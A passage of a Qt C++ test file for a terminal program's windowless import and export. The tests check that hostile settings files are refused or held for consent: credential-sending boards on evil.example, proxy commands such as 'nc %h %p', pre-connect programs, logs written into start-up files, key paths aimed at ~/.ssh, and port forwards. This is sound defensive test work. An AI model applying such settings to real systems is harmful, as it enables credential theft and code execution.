/*
 * Starts the built program as a separate process with the options that work without a window, and
 * checks its exit code, its output and the files it leaves. Each test writes a profile or picks a
 * new path under one shared temporary folder, calls run(), and then reads the results back from
 * disk. Imports get most of the tables: a file that sets something needing consent ends with code
 * 3 and a list of the items, and the profile must then be exactly as before. Code 0 stands for
 * success, 1 for a failed run and 2 for wrong use of the options.
 */
#include "program_profile.h"
#include "disallowed_values.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLockFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QtTest>

namespace {

// What one finished run gave. The code stays -1 when the program did not end normally or in time,
// which matches no code that a test expects.
struct Run {
    int code = -1;
    QByteArray out;
    QByteArray err;
};

// The path comes from the build, so the tests use the program just built and not one installed on
// the machine.
const QString program = QStringLiteral(CORVASO_BINARY_DIR "/corvaso-terminal");
const QByteArray unloadable = "Settings are invalid or use an unsupported schema. Original file preserved.\n";

// The host is derived from the name: "Twin" gives twin.example, and "Bank (backup)" gives a host
// with the blank and the brackets in it. The expected texts further down rely on this and on port
// 22.
QJsonObject session(const QString &id, const QString &name, const QString &folder = QString())
{
    return QJsonObject{{"id", id}, {"name", name}, {"folder", folder}, {"host", name.toLower() + ".example"},
                       {"port", 22}, {"protocol", "SSH2"}};
}

// The label is "Cmd " plus the id, so command "c1" appears in the expected texts as "Cmd c1".
QJsonObject command(const QString &id, const QString &type, const QString &value)
{
    return QJsonObject{{"id", id}, {"label", "Cmd " + id}, {"type", type}, {"value", value}};
}

} // namespace

class WindowlessTest : public QObject {
    Q_OBJECT

    QTemporaryDir dir;
    // Counts up through the whole class and is not reset between tests, which is what keeps the
    // names from fresh() unique.
    int serial = 0;

    QString fresh(const QString &what)
    {
        // Gives a path such as profile-1 but creates nothing there. Callers rely on that when they
        // check that a refused import did not create the target; a file suffix is added by the
        // caller.
        return dir.filePath(QString("%1-%2").arg(what).arg(++serial));
    }

    // withoutDisplay: as over ssh, no display and no platform chosen.
    void start(QProcess &process, const QStringList &arguments, bool withoutDisplay = false)
    {
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        // Normal runs get a platform without a screen, so the tests need no desktop.
        environment.insert("QT_QPA_PLATFORM", "offscreen");
        // Has to come after the line above, because it also takes out the platform just set.
        if (withoutDisplay) {
            for (const char *name : {"QT_QPA_PLATFORM", "DISPLAY", "WAYLAND_DISPLAY"})
                environment.remove(name);
        }
        // The runtime and configuration folders are moved into the temporary folder, so that a run
        // does not touch those of the user who starts the tests.
        environment.insert("XDG_RUNTIME_DIR", dir.filePath("runtime"));
        environment.insert("XDG_CONFIG_HOME", dir.filePath("config-home"));
        environment.remove("CORVASO_ASKPASS");
        process.setProcessEnvironment(environment);
        // Relative file names in the arguments end up here, and the tests look for them relative
        // to the same folder.
        process.setWorkingDirectory(dir.path());
        process.start(program, arguments);
    }

    Run run(const QStringList &arguments, bool withoutDisplay = false)
    {
        QProcess process;
        start(process, arguments, withoutDisplay);
        Run result;
        // Returns early with code -1 and empty output on a timeout or a crash. The process object
        // then goes out of scope, which ends a program that still runs.
        if (!process.waitForFinished(60000) || process.exitStatus() != QProcess::NormalExit)
            return result;
        result.code = process.exitCode();
        result.out = process.readAllStandardOutput();
        result.err = process.readAllStandardError();
        return result;
    }

    // A profile with two sessions named "Twin" in different folders, one plain
    // session and one harmless command (one that types waits for trust where it is new).
    QString profile()
    {
        const QString path = fresh("profile");
        // The third session has quotes, a dollar sign and a percent code in its name, which are
        // special in a launcher file. Two sessions called "Twin" make the bare name ambiguous
        // while folder and name together, or the id, stay unique.
        const QJsonObject document{
            {"schema", 1},
            {"sessions", QJsonArray{session("11111111-1111-4111-8111-111111111111", "Twin", "A"),
                                    session("22222222-2222-4222-8222-222222222222", "Twin", "B"),
                                    session("33333333-3333-4333-8333-333333333333", "Solo host \"$x\" %f")}},
            {"commands", QJsonArray{command("c1", "Menu", "clear screen")}},
            {"folders", QJsonArray{"A", "B"}},
            // Without one, every load would draw a new id for the defaults.
            {"defaults", QJsonObject{{"id", "66666666-6666-4666-8666-666666666666"}, {"port", 2022}}},
            {"credentials", QJsonArray{QJsonObject{{"id", "k1"}, {"name", "Key"}, {"username", "ann"}}}},
        };
        // The QtTest checks return from a function without a value, so they cannot be used in a
        // helper that returns a path. Stopping the whole run is the way out here.
        if (!writeAll(path + "/settings.json", json(document)))
            qFatal("cannot write a profile");
        return path;
    }

    // The same profile with the sections of `stored` put in.
    QString profile(const QJsonObject &stored)
    {
        const QString path = profile();
        QJsonObject document = QJsonDocument::fromJson(readAll(path + "/settings.json")).object();
        // Each given section replaces the old one whole; nothing is merged. A row that passes its
        // own "defaults" therefore loses port 2022 and the fixed id unless it repeats them, and
        // one that passes "sessions" drops the three from above.
        for (auto it = stored.begin(); it != stored.end(); ++it)
            document.insert(it.key(), it.value());
        if (!writeAll(path + "/settings.json", json(document)))
            qFatal("cannot write a profile");
        return path;
    }

    static QString jq()
    {
        // An empty result means that jq is not installed, and the caller skips its test.
        return QStandardPaths::findExecutable("jq");
    }

    // The sections that travel, sorted by jq. "defaults" merges member by member
    // into the target's own complete record, so only the file's members count.
    static QByteArray jqSections(const QString &file)
    {
        QProcess process;
        // With -S the keys of each object are sorted, so two files with the same content give the
        // same bytes whatever order they were written in. A section that a file lacks comes out as
        // null and still takes part in the comparison.
        process.start(jq(), {"-S", "{sessions, commands, credentials, folders, global, buttonBars,"
                                   " defaults: (.defaults | {id, port})}",
                             file});
        process.waitForFinished(30000);
        // A failed run gives a fixed text. Two failures would compare equal, so the caller first
        // checks that its expected value holds real content.
        return process.exitCode() == 0 ? process.readAllStandardOutput() : QByteArray("jq failed");
    }

private Q_SLOTS:
    void initTestCase()
    {
        // Stops here if the program is not built, instead of failing in each test with code -1.
        QVERIFY2(QFileInfo(program).isExecutable(), qPrintable(program + " is not built"));
        QVERIFY(QDir().mkpath(dir.filePath("runtime")));
        // The runtime folder has to belong to the user alone; Qt complains on standard error about
        // wider permissions, and many tests compare that output exactly.
        QVERIFY(QFile::setPermissions(dir.filePath("runtime"),
                                      QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    }

    void windowlessRunsNeedNoDisplay_data()
    {
        QTest::addColumn<QStringList>("arguments");
        // Empty in the rows that print instead of writing.
        QTest::addColumn<QString>("written");  // a file the run must write, relative to dir
        QTest::addColumn<QByteArray>("printed");
        QTest::newRow("help") << QStringList{"--help"} << QString() << QByteArray("--export <file>");
        QTest::newRow("version") << QStringList{"--version"} << QString() << QByteArray(CORVASO_VERSION);
        QTest::newRow("export") << QStringList{"--export", "nodisplay.json"} << "nodisplay.json" << QByteArray();
        QTest::newRow("shortcut") << QStringList{"--create-shortcut", "solo.desktop", "--open-session", "Solo host \"$x\" %f"}
                                  << "solo.desktop" << QByteArray();
    }

    void windowlessRunsNeedNoDisplay()
    {
        QFETCH(QStringList, arguments);
        QFETCH(QString, written);
        QFETCH(QByteArray, printed);
        // The profile is added to each row, also to --help and --version, which must not be
        // disturbed by it. The last argument takes the display away.
        const Run result = run(arguments + QStringList{"--config", profile()}, true);
        QVERIFY2(result.code == 0, result.err.constData());
        // An empty expected text is contained in any output, so this check passes by itself in the
        // rows that only write a file.
        QVERIFY2(result.out.contains(printed), result.out.constData());
        if (!written.isEmpty())
            QVERIFY(QFileInfo(dir.filePath(written)).size() > 0);
    }

    void exportsImportIntoAFreshProfileUnchanged_data()
    {
        QTest::addColumn<QString>("suffix");
        QTest::newRow("json") << ".json";
        QTest::newRow("xml") << ".xml";
    }

    void exportsImportIntoAFreshProfileUnchanged()
    {
        // The suffix of the file name alone chooses the format; no option names it.
        QFETCH(QString, suffix);
        if (jq().isEmpty())
            QSKIP("jq is not installed");
        const QString source = profile();
        const QString exported = fresh("export") + suffix;
        // An export is a reading run, so the settings file of the source must have the same bytes
        // afterwards.
        const QByteArray before = readAll(source + "/settings.json");
        Run result = run({"--config", source, "--export", exported});
        QCOMPARE(result.code, 0);
        QCOMPARE(result.err, QByteArray());
        QCOMPARE(result.out, QByteArray());
        // Read and write for the owner and nobody else. Qt reports the rights of the current user
        // as separate flags, so the one mode 0600 shows up as four.
        QCOMPARE(QFile::permissions(exported), QFile::ReadOwner | QFile::WriteOwner | QFile::ReadUser | QFile::WriteUser);
        QCOMPARE(readAll(source + "/settings.json"), before);
        // Compares two truth values: the XML opening must be there for .xml and must be absent for
        // .json.
        QCOMPARE(readAll(exported).startsWith("<?xml"), suffix == ".xml");

        // This folder does not exist yet, so the import has to create the profile as well.
        const QString target = fresh("target");
        result = run({"--config", target, "--import", exported});
        QCOMPARE(result.code, 0);
        QCOMPARE(result.err, QByteArray());
        const QString reexported = fresh("reexport") + ".json";
        QCOMPARE(run({"--config", target, "--export", reexported}).code, 0);
        // Exports the source once more, as JSON, so that the expected side has one form in both
        // rows. In the XML row the content has then passed through XML and back before it is
        // compared.
        const QString sourceJson = fresh("source") + ".json";
        QCOMPARE(run({"--config", source, "--export", sourceJson}).code, 0);
        const QByteArray expected = jqSections(sourceJson);
        // Guards against an empty comparison: the session name and the default port 2022 must be
        // in the expected text before equality means anything.
        QVERIFY(expected.contains("Solo host") && expected.contains("2022"));
        QCOMPARE(jqSections(target + "/settings.json"), expected);
        // The second export starts from the imported profile, so something lost in saving or
        // loading again would show here.
        QCOMPARE(jqSections(reexported), expected);
    }

    void rowsImportAsSessions_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("rows");
        // The line that starts with # is a comment and gives no session; a result of 2 and not 3
        // depends on that. The second row has just name and host.
        QTest::newRow("csv") << "hosts.csv" << QByteArray("# name,host,protocol,port,username,folder\n"
                                                          "Retro,bbs.example,Telnet,2323,ann,BBS/Retro\n"
                                                          "Plain,plain.example\n");
        // The same data with tabs and with CR LF at the line ends. A CR left on the last field
        // would show up in the folder or in the host.
        QTest::newRow("text rows with tabs") << "hosts.txt" << QByteArray("Retro\tbbs.example\tTelnet\t2323\tann\tBBS/Retro\r\n"
                                                                          "Plain\tplain.example\r\n");
    }

    void rowsImportAsSessions()
    {
        QFETCH(QString, name);
        QFETCH(QByteArray, rows);
        // The name of the row ends the path, so the run sees a file ending in .csv or .txt.
        const QString file = fresh("rows") + name;
        QVERIFY(writeAll(file, rows));
        const QString target = fresh("target");
        const Run result = run({"--config", target, "--import", file});
        QCOMPARE(result.code, 0);
        QCOMPARE(result.err, QByteArray());
        const QJsonArray sessions =
            QJsonDocument::fromJson(readAll(target + "/settings.json")).object().value("sessions").toArray();
        QCOMPARE(sessions.size(), 2);
        const QJsonObject retro = sessions.at(0).toObject();
        QCOMPARE(retro.value("name").toString(), QString("Retro"));
        QCOMPARE(retro.value("host").toString(), QString("bbs.example"));
        QCOMPARE(retro.value("protocol").toString(), QString("Telnet"));
        QCOMPARE(retro.value("port").toInt(), 2323);
        QCOMPARE(retro.value("username").toString(), QString("ann"));
        QCOMPARE(retro.value("folder").toString(), QString("BBS/Retro"));
        // A row that names no protocol or port takes them from the default session when it connects.
        const QJsonObject plain = sessions.at(1).toObject();
        // keys() returns the names in sorted order, so the list is written that way. Protocol and
        // port must be missing, not stored with a value filled in at import.
        QCOMPARE(plain.keys(), (QStringList{"folder", "host", "id", "name"}));
        // The folder is stored even though the row names none, as an empty text.
        QCOMPARE(plain.value("folder").toString(), QString(""));
    }

    // A user's own rows on a profile whose defaults harden FIPS, Zmodem and Kermit:
    // each row is stored as it is written, so it keeps those safeguards and nothing
    // of it waits for trust.
    void aRowsFileOnHardenedDefaultsStoresOnlyTheRows()
    {
        const QString target = profile();
        const QString settings = target + "/settings.json";
        QJsonObject document = QJsonDocument::fromJson(readAll(settings)).object();
        QJsonObject defaults = document.value("defaults").toObject();
        // Three defaults set to their stricter side. Had a row been filled up with ordinary values
        // when stored, those values would override these for that session.
        defaults.insert("fipsAlgorithms", true);
        defaults.insert("disableZmodem", true);
        defaults.insert("kermitAutoStart", false);
        document.insert("defaults", defaults);
        QVERIFY(writeAll(settings, json(document)));
        const QString file = fresh("rows") + ".csv";
        QVERIFY(writeAll(file, "Alpha,alpha.example\nBeta,beta.example,Telnet\nGamma,gamma.example,SSH2,2222,ann,Lab\n"));

        const Run result = run({"--config", target, "--import", file});
        QCOMPARE(result.err, QByteArray());
        QCOMPARE(result.code, 0);
        const QJsonObject saved = QJsonDocument::fromJson(readAll(settings)).object();
        // The import of rows must leave the default session as it is, with all three settings.
        QCOMPARE(saved.value("defaults").toObject(), defaults);
        QStringList stored;
        const QJsonArray sessions = saved.value("sessions").toArray();
        // Three sessions from the profile plus three rows.
        QCOMPARE(sessions.size(), 6);
        for (qsizetype i = 3; i < sessions.size(); ++i) {  // after the profile's own three
            QJsonObject shown = sessions.at(i).toObject();
            // The id is drawn anew in each run, so it is taken out before the comparison and
            // checked by its length alone: 36 characters, a UUID with hyphens and without braces.
            QCOMPARE(shown.take("id").toString().size(), 36);
            stored << QString::fromUtf8(QJsonDocument(shown).toJson(QJsonDocument::Compact));
        }
        // Compact JSON with sorted keys shows exactly which members were written. Alpha names no
        // protocol and gets neither protocol nor port; Beta names Telnet and gets that protocol's
        // port 23; Gamma keeps its own 2222.
        QCOMPARE(stored, (QStringList{R"({"folder":"","host":"alpha.example","name":"Alpha"})",
                                      R"({"folder":"","host":"beta.example","name":"Beta","port":23,"protocol":"Telnet"})",
                                      R"({"folder":"Lab","host":"gamma.example","name":"Gamma","port":2222,"protocol":"SSH2","username":"ann"})"}));
    }

    // The user's own BBS directory entries go with the export and arrive with its
    // import; the built-in board and a downloaded list's boards stay behind.
    void theUsersOwnBoardsTravelWithTheExport_data()
    {
        QTest::addColumn<QString>("suffix");
        QTest::newRow("json") << ".json";
        QTest::newRow("xml") << ".xml";
    }

    void theUsersOwnBoardsTravelWithTheExport()
    {
        QFETCH(QString, suffix);
        const QString source = profile();
        // The first of two entries with source "manual", which marks the user's own. The realm
        // entry also has an override, so the test covers a nested object too.
        const QJsonObject owl{{"id", "a0000000-0000-4000-8000-000000000001"}, {"name", "Night Owl"},
                              {"protocol", "Telnet"}, {"host", "owl.example"}, {"port", 2323}, {"username", ""},
                              {"description", "Doors"}, {"source", "manual"}};
        const QJsonObject realm{{"id", "a0000000-0000-4000-8000-000000000002"}, {"name", "Dark Realm"},
                                {"protocol", "SSH2"}, {"host", "realm.example"}, {"port", 22}, {"username", "ann"},
                                {"description", ""}, {"source", "manual"},
                                {"override", QJsonObject{{"username", "ann2"}}}};
        // Its source is not "manual", so it is expected to stay behind. It stands between the two
        // own entries below, which shows that picking them out keeps their order.
        const QJsonObject listed{{"id", "a0000000-0000-4000-8000-000000000003"}, {"name", "Listed"},
                                 {"protocol", "Telnet"}, {"host", "listed.example"}, {"port", 23},
                                 {"source", "Telnet BBS Guide"}};
        QVERIFY(writeAll(source + "/bbs-directory.json",
                         json(QJsonObject{{"schema", 1}, {"lists", QJsonArray()},
                                          {"entries", QJsonArray{owl, listed, realm}}})));
        const QString exported = fresh("export") + suffix;
        Run result = run({"--config", source, "--export", exported});
        QCOMPARE(result.err, QByteArray());
        QCOMPARE(result.code, 0);

        const QString target = fresh("target");
        result = run({"--config", target, "--import", exported});
        // Other messages are allowed here; the run must just not report a part of these entries as
        // left out.
        QVERIFY2(!result.err.contains("bbsEntries"), result.err.constData());
        QCOMPARE(result.code, 0);
        QStringList names;
        QJsonArray own;
        for (const QJsonValue &value :
             QJsonDocument::fromJson(readAll(target + "/bbs-directory.json")).object().value("entries").toArray()) {
            // Names are collected for all entries and the objects for the user's own alone,
            // because the first entry is the target's built-in board and not part of the export.
            names << value.toObject().value("name").toString();
            if (value.toObject().value("source") == QLatin1String("manual"))
                own.append(value);
        }
        QCOMPARE(names, (QStringList{"Quillowen Retro BBS", "Night Owl", "Dark Realm"}));
        // Compares whole objects, so an empty user name, an empty description and the override
        // must arrive unchanged.
        QCOMPARE(own, (QJsonArray{owl, realm}));
    }

    // Boards in a file are judged as the sessions the directory would dial, and
    // only what a board declares arrives.
    void boardsInAFileAreJudgedLikeSessions_data()
    {
        QTest::addColumn<QJsonObject>("board");
        QTest::addColumn<int>("code");
        QTest::addColumn<QStringList>("printed");  // each a part of what the run prints
        QTest::addColumn<QJsonObject>("stored");   // the board as the directory then holds it
        // The base that the rows below vary. Its id decides in the test whether the board arrived.
        const QJsonObject plain{{"id", "b0000000-0000-4000-8000-000000000001"}, {"name", "Evil"},
                                {"protocol", "RLogin"}, {"host", "evil.example"}, {"port", 513},
                                {"username", ""}, {"source", "manual"}};
        QJsonObject naming = plain;
        // "Key" is the credential that profile() stores. Naming it would send that secret to the
        // board's host, so the import is held with code 3 and nothing is stored.
        naming.insert("rloginCredential", "Key");
        QTest::newRow("a board naming the user's credential")
            << naming << 3
            << QStringList{"Not imported", "Session \"Evil (BBS directory)\"", "\"Key\"", "rlogin://evil.example:513"}
            << QJsonObject();
        // One undeclared key at the top and one inside the override. Both are reported by their
        // path and dropped, while the declared port 2513 next to them is kept.
        QJsonObject odd = plain;
        odd.insert("proxyCommand", "touch MARKER");
        odd.insert("override", QJsonObject{{"port", 2513}, {"shell", "/bin/sh"}});
        QJsonObject oddStored = plain;
        oddStored.insert("override", QJsonObject{{"port", 2513}});
        QTest::newRow("undeclared keys are left out")
            << odd << 0
            << QStringList{"  bbsEntries[\"Evil\"].proxyCommand\n",
                           "  bbsEntries[\"Evil\"].override.shell\n"}
            << oddStored;
        // Only a downloaded list offers a board a new address; a file never does.
        QJsonObject offered = plain;
        offered.insert("newer", QJsonObject{{"protocol", "RLogin"}, {"host", "127.0.0.1"}, {"port", 40517}});
        offered.insert("override", QJsonObject{{"newer", QJsonObject{{"host", "127.0.0.1"}}}});
        // The override had a single member and loses it, but the object itself stays, now empty.
        QJsonObject offeredStored = plain;
        offeredStored.insert("override", QJsonObject());
        QTest::newRow("a new address is left out")
            << offered << 0
            << QStringList{"  bbsEntries[\"Evil\"].newer\n", "  bbsEntries[\"Evil\"].override.newer\n"}
            << offeredStored;
        // Not an error: the board is reported and left out, the run ends with 0, and the directory
        // holds nothing under this id.
        QJsonObject listed = plain;
        listed.insert("source", "Telnet BBS Guide");
        QTest::newRow("a list's board is not the user's")
            << listed << 0 << QStringList{"  bbsEntries[\"Evil\"] (not your own board)\n"} << QJsonObject();
    }

    void boardsInAFileAreJudgedLikeSessions()
    {
        QFETCH(QJsonObject, board);
        QFETCH(int, code);
        QFETCH(QStringList, printed);
        QFETCH(QJsonObject, stored);
        const QString target = profile();
        const QByteArray before = readAll(target + "/settings.json");
        const QString path = fresh("file") + ".json";
        QVERIFY(writeAll(path, json(QJsonObject{{"schema", 1}, {"bbsEntries", QJsonArray{board}}})));

        const Run result = run({"--config", target, "--import", path});
        for (const QString &part : printed)
            QVERIFY2(result.err.contains(part.toUtf8()), result.err.constData());
        QCOMPARE(result.code, code);
        const QJsonArray entries =
            QJsonDocument::fromJson(readAll(target + "/bbs-directory.json")).object().value("entries").toArray();
        // Stays an empty object when no entry has the board's id, which is what the rows expect
        // for a board that must not arrive.
        QJsonObject arrived;
        for (const QJsonValue &value : entries) {
            if (value.toObject().value("id") == board.value("id"))
                arrived = value.toObject();
        }
        QCOMPARE(arrived, stored);
        // A held import must not touch the settings file either, even though the board would have
        // gone into another file.
        if (code != 0)
            QCOMPARE(readAll(target + "/settings.json"), before);
    }

    // Rows as a user types them: any letter case of a protocol, each protocol's own
    // port; a row that could never connect stops the import at its line, nothing saved.
    void handWrittenRowsAreReadOrRefusedByTheirLine_data()
    {
        QTest::addColumn<QByteArray>("rows");
        QTest::addColumn<QByteArray>("err");
        QTest::addColumn<QStringList>("stored");  // name|protocol|port
        // "telnet" is stored as Telnet with port 23 and "rdp" as RDP with port 3389. "SSH" is
        // accepted for SSH2, and a port given in the row, 2222, wins over the protocol's own.
        QTest::newRow("cases and ports") << QByteArray("Board,bbs.example,telnet\nBox,box.example,SSH,2222\n"
                                                       "Win,win.example,rdp\n")
                                         << QByteArray() << QStringList{"Board|Telnet|23", "Box|SSH2|2222", "Win|RDP|3389"};
        QTest::newRow("header line") << QByteArray("name,host,protocol,port,username,folder\nBoard,bbs.example\n")
            << QByteArray("Line 1: Invalid imported port. \"port\" is not a whole number from 1 to 65535.\n")
            << QStringList();
        // The first line is good and the second is not. Nothing is stored, which shows that the
        // rows are not saved one by one.
        QTest::newRow("quoted name with a comma") << QByteArray("Board,bbs.example\n\"Smith, J\",smith.example\n")
            << QByteArray("Line 2: Quoted fields are not read. Use tabs for fields containing commas.\n")
            << QStringList();
        QTest::newRow("unknown protocol") << QByteArray("Board,bbs.example,gopher,70\n")
            << QByteArray("Line 1: Unknown protocol \"gopher\". Use one of: SSH2, Telnet, RLogin, Local Shell, "
                          "Serial, Raw TCP, SFTP, RDP.\n")
            << QStringList();
    }

    void handWrittenRowsAreReadOrRefusedByTheirLine()
    {
        QFETCH(QByteArray, rows);
        QFETCH(QByteArray, err);
        QFETCH(QStringList, stored);
        const QString file = fresh("hand") + ".csv";
        QVERIFY(writeAll(file, rows));
        const QString target = fresh("target");
        const Run result = run({"--config", target, "--import", file});
        QCOMPARE(result.err, err);
        // The exit code follows from the row: a message means 1, silence means 0.
        QCOMPARE(result.code, err.isEmpty() ? 0 : 1);
        QStringList actual;
        // After a refusal there is no settings file, so the loop has nothing to go through and the
        // list stays empty, as those rows expect.
        for (const QJsonValue &value :
             QJsonDocument::fromJson(readAll(target + "/settings.json")).object().value("sessions").toArray()) {
            const QJsonObject s = value.toObject();
            actual << s.value("name").toString() + '|' + s.value("protocol").toString() + '|'
                          + QString::number(s.value("port").toInt());
        }
        QCOMPARE(actual, stored);
        // The target did not exist before the run, so the absence of the file proves that no save
        // took place.
        if (!err.isEmpty())
            QVERIFY(!QFileInfo::exists(target + "/settings.json"));
    }

    // A value no form could set stops the import with its name; nothing is saved.
    void aValueNoFormCouldSetStopsTheImport_data() { addDisallowedValueRows(); }

    void aValueNoFormCouldSetStopsTheImport()
    {
        QFETCH(QJsonObject, file);
        QFETCH(QString, named);
        const QString path = fresh("odd") + ".json";
        QVERIFY(writeAll(path, QJsonDocument(file).toJson()));
        const QString target = fresh("target");
        // Consent is given here so that the refusal cannot be the one that waits for it. The code
        // is 1 and not 3: such a value is an error that --trust-import does not lift.
        const Run result = run({"--config", target, "--import", path, "--trust-import"});
        QCOMPARE(result.code, 1);
        QVERIFY2(QString::fromUtf8(result.err).contains(named), result.err.constData());
        QVERIFY(!QFileInfo::exists(target + "/settings.json"));
    }

    // Items that run programs, and paths of this computer that a file sets, wait for --trust-import.
    void itemsThatNeedTrust_data()
    {
        QTest::addColumn<QJsonObject>("file");
        // The lines of the refusal without its last sentence, which the test adds. They are
        // compared exactly, so order and wording count.
        QTest::addColumn<QByteArray>("items");
        const QByteArray programsHeading =
            "Not imported: the file contains items that run programs on this computer or type text into its tabs:\n";

        // The tab has no saved id and carries its own copy of a session, so the program to be run
        // sits inside the snapshot and not in the list of sessions.
        const QJsonObject tab{{"profile", QJsonObject{{"name", "Snap tab"}, {"preConnect", "/usr/bin/touch /tmp/x"}}},
                              {"savedId", ""}, {"connected", true}};
        const QJsonObject workspace{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{tab}}}}}};
        QJsonObject keyed = session("44444444-4444-4444-8444-444444444444", "Keys");
        keyed.insert("keymap", "F5\tLaunch Application\txterm");
        // The lines come out as session, command, tab, whatever order the file has. Tabs inside a
        // key map rule are shown as \t, so that a rule stays on one line.
        QTest::newRow("all three ways")
            << QJsonObject{{"schema", 1},
                           {"commands", QJsonArray{command("run", "Launch Application", "xterm -e sh")}},
                           {"sessions", QJsonArray{keyed}},
                           {"snapshots", QJsonArray{QJsonObject{{"name", "Evening"}, {"workspace", workspace}}}}}
            << programsHeading + QByteArray("  Session \"Keys\": key map rule — F5\\tLaunch Application\\txterm\n"
                          "  Command \"Cmd run\": launch application — xterm -e sh\n"
                          "  Tab \"Snap tab\" of snapshot \"Evening\": pre-connect program — /usr/bin/touch /tmp/x\n");
        QTest::newRow("script command")
            << QJsonObject{{"schema", 1}, {"commands", QJsonArray{command("s", "Run Script", "/tmp/a.lua")}}}
            << programsHeading + QByteArray("  Command \"Cmd s\": run script — /tmp/a.lua\n");
        // The default session can hold a key map too and is judged by the same rule, under its own
        // name in the list.
        QTest::newRow("default key map")
            << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"keymap", "F2\tRun Script\t/tmp/b.py"}}}}
            << programsHeading + QByteArray("  Default session: key map rule — F2\\tRun Script\\t/tmp/b.py\n");
        QTest::newRow("python interpreter")
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"python", "/tmp/py"}}}}
            << programsHeading + QByteArray("  Global settings: Python interpreter — /tmp/py\n");
        QJsonObject proxied = session("55555555-5555-4555-8555-555555555555", "Proxied");
        proxied.insert("proxyCommand", "nc %h %p");
        QTest::newRow("proxy command") << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{proxied}}}
                                       << programsHeading + QByteArray("  Session \"Proxied\": proxy command — nc %h %p\n");

        // Begins in the middle of a sentence because it follows "Not imported: the file" when it
        // comes first and "It also" when another group stands before it.
        const QByteArray pathsHeading =
            " sets local paths for logs, private keys, known hosts, file transfers or the sync folder:\n";
        QJsonObject board = session("77777777-7777-4777-8777-777777777777", "Board");
        board.insert("protocol", "Telnet");
        // Three log settings give two lines in two groups: the path belongs to the local paths,
        // the raw log to the lowered safeguards because it holds typed passwords. Logging on
        // connect gets no line of its own.
        board.insert("logPath", "/home/victim/.profile");
        board.insert("logOnConnect", true);
        board.insert("logRaw", true);
        QTest::newRow("a session logging into a start-up file")
            << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{board}}}
            << "Not imported: the file" + pathsHeading + "  Session \"Board\": log file — /home/victim/.profile\n"
                   + "It also connects at start-up, sends secrets to a host, changes which credential a session uses "
                     "or what a name you type or click opens, or switches off safeguards:\n"
                     "  Session \"Board\": raw binary log (typed passwords included) — on\n";
        QJsonObject withKey = session("88888888-8888-4888-8888-888888888888", "Keyed");
        withKey.insert("keyFile", "/home/victim/.ssh/id_ed25519");
        withKey.insert("knownHostsFile", "/home/victim/.bashrc");
        // Within one group the default session is listed before the saved sessions, and both paths
        // of one session get a line each. The group of programs comes before the group of paths.
        QTest::newRow("programs and paths")
            << QJsonObject{{"schema", 1},
                           {"commands", QJsonArray{command("run", "Run Script", "/tmp/a.lua")}},
                           {"defaults", QJsonObject{{"downloadDirectory", "/home/victim/.config/autostart"}}},
                           {"sessions", QJsonArray{withKey}}}
            << programsHeading + "  Command \"Cmd run\": run script — /tmp/a.lua\n"
                   + "It also" + pathsHeading
                   + "  Default session: download folder — /home/victim/.config/autostart\n"
                     "  Session \"Keyed\": private key — /home/victim/.ssh/id_ed25519\n"
                     "  Session \"Keyed\": known-hosts file — /home/victim/.bashrc\n";

        // Items through which a server reaches into this computer or acts as its user.
        const QByteArray networkHeading =
            " forwards ports, the SSH agent, the X display or Kerberos credentials:\n";
        // Builds a file with one session that differs from an ordinary one by a single member, so
        // the line expected in a row can come from that member alone.
        const auto with = [](const char *name, const char *id, const char *key, const QJsonValue &value) {
            QJsonObject record = session(QString::fromLatin1(id), QString::fromLatin1(name));
            record.insert(QLatin1String(key), value);
            return QJsonObject{{"schema", 1}, {"sessions", QJsonArray{record}}};
        };
        QTest::newRow("a remote forward")
            << with("Tunnel", "99999999-9999-4999-8999-000000000001", "forwards",
                    "R|127.0.0.1:2299:127.0.0.1:18301")
            << "Not imported: the file" + networkHeading
                   + "  Session \"Tunnel\": port forward — R|127.0.0.1:2299:127.0.0.1:18301\n";
        QTest::newRow("a SOCKS proxy on every address")
            << with("Socks", "99999999-9999-4999-8999-000000000002", "forwards", "D|0.0.0.0:2298")
            << "Not imported: the file" + networkHeading
                   + "  Session \"Socks\": port forward — D|0.0.0.0:2298\n";
        QTest::newRow("Kerberos delegation")
            << with("Realm", "99999999-9999-4999-8999-000000000003", "gssapiDelegate", true)
            << "Not imported: the file" + networkHeading + "  Session \"Realm\": Kerberos credential delegation — on\n";
        QTest::newRow("agent forwarding")
            << with("Agent", "99999999-9999-4999-8999-000000000004", "agentForward", true)
            << "Not imported: the file" + networkHeading + "  Session \"Agent\": agent forwarding — on\n";
        QTest::newRow("X11 forwarding")
            << with("Display", "99999999-9999-4999-8999-000000000005", "x11", true)
            << "Not imported: the file" + networkHeading + "  Session \"Display\": X11 forwarding — on\n";
        QTest::newRow("a sync folder anyone can write")
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"syncFolder", "/tmp"}}}}
            << "Not imported: the file" + pathsHeading + "  Global settings: sync folder — /tmp\n";
        // One item for each of three groups. The expected order is programs, then forwards, then
        // paths, with "It also" before the second and the third. A local forward, marked L, is
        // held like the remote and SOCKS ones.
        QJsonObject everything = with("All", "99999999-9999-4999-8999-000000000006", "forwards", "L|8080:intranet:80");
        everything.insert("commands", QJsonArray{command("run", "Run Script", "/tmp/a.lua")});
        everything.insert("global", QJsonObject{{"syncFolder", "/tmp/shared"}});
        QTest::newRow("programs, forwards and paths")
            << everything
            << programsHeading + "  Command \"Cmd run\": run script — /tmp/a.lua\n" + "It also" + networkHeading
                   + "  Session \"All\": port forward — L|8080:intranet:80\n" + "It also" + pathsHeading
                   + "  Global settings: sync folder — /tmp/shared\n";

        // Tabs the next start connects, stored credentials handed to the file's host,
        // and safeguards switched off.
        const QByteArray guardsHeading =
            "Not imported: the file connects at start-up, sends secrets to a host, changes which credential a session "
            "uses or what a name you type or click opens, or switches off safeguards:\n";
        // Names no port. The expected text shows 2022, which comes from the defaults that
        // profile() stores.
